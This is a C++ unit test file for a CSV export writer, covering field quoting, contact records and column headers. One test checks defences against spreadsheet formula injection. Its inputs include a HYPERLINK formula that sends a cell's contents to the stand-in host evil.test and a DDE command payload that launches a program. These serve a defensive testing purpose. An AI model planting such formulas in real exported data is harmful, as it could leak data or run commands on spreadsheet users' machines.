// RFC 4180 fields: quoted only when they must be, quotes doubled, line breaks
// kept inside the quotes.
#include "tools/quillnet/CsvWriter.h"

#include <gtest/gtest.h>

namespace {

// Only a comma, a double quote, CR or LF forces quoting; blanks, a semicolon and an empty text are
// written as they stand, and quotes inside a field are doubled.
TEST(CsvWriter, QuotesFieldsThatNeedIt) {
    const struct {
        std::u16string text;
        std::string field;
    } cases[] = {
        {u"plain 王伟", "plain 王伟"},
        {u" blanks kept ", " blanks kept "},
        {u"a,b", "\"a,b\""},
        {u"say \"hi\"", "\"say \"\"hi\"\"\""},
        {u"line\r\nbreak", "\"line\r\nbreak\""},
        {u"cr\ronly", "\"cr\ronly\""},
        {u"semi;colon", "semi;colon"},
        {u"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(CsvField(c.text), c.field);
}

// A first character of =, +, -, @, tab or CR, or the fullwidth equals sign, gets an apostrophe in
// front. The apostrophe is added before quoting, so a field that needs both is quoted with the
// apostrophe inside the quotes.
TEST(CsvWriter, CellsThatASpreadsheetWouldRunAsFormulasStartWithAnApostrophe) {
    const struct {
        std::u16string text;
        std::string field;
    } cases[] = {
        {u"=HYPERLINK(\"http://evil.test/?\"&A1,\"x\")",
         "\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"x\"\")\""},
        {u"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {u"-2+3", "'-2+3"},
        {u"@SUM(1+1)", "'@SUM(1+1)"},
        {u"\t=1", "'\t=1"},
        {u"\r=1", "\"'\r=1\""},
        {u"\uFF1D1+1", "'\xEF\xBC\x9D" "1+1"},
        {u"+86 138 0000 0000", "'+86 138 0000 0000"},
        {u"a=b", "a=b"},  // only the first character counts
        {u" =1", " =1"},
    };
    for (const auto& c : cases) EXPECT_EQ(CsvField(c.text), c.field);
    // The same rule holds in a whole record: the name field starts with the apostrophe, and no
    // field after a comma begins with =.
    ExportContact contact;
    contact.name = u"=cmd";
    contact.email = u"a@quillnet.test";
    const std::string record = CsvRecordOf(contact);
    EXPECT_EQ(record.rfind("'=cmd,", 0), 0u) << record;
    EXPECT_EQ(record.find(",="), std::string::npos) << record;
}

TEST(CsvWriter, RecordsFollowTheHeader) {
    // The first e-mail goes into E-mail and the rest into Other e-mails, with the blank after a
    // semicolon dropped. The name is split into family and given parts, and the last column names
    // the book.
    ExportContact c;
    c.name = u"王伟";
    c.email = u"a@quillnet.test;b@quillnet.test; c@quillnet.test";
    c.shared = true;
    const std::string header = CsvHeader();
    EXPECT_EQ(header.rfind("Name,Family name,Given name,E-mail,Other e-mails,", 0), 0u);
    EXPECT_EQ(header.substr(header.size() - 13), ",Group,Book\r\n");
    EXPECT_EQ(CsvRecordOf(c),
              "王伟,王,伟,a@quillnet.test,b@quillnet.test;c@quillnet.test,,,,,,,,,,,,,,,,,,,"
              "shared\r\n");
}

}  // namespace
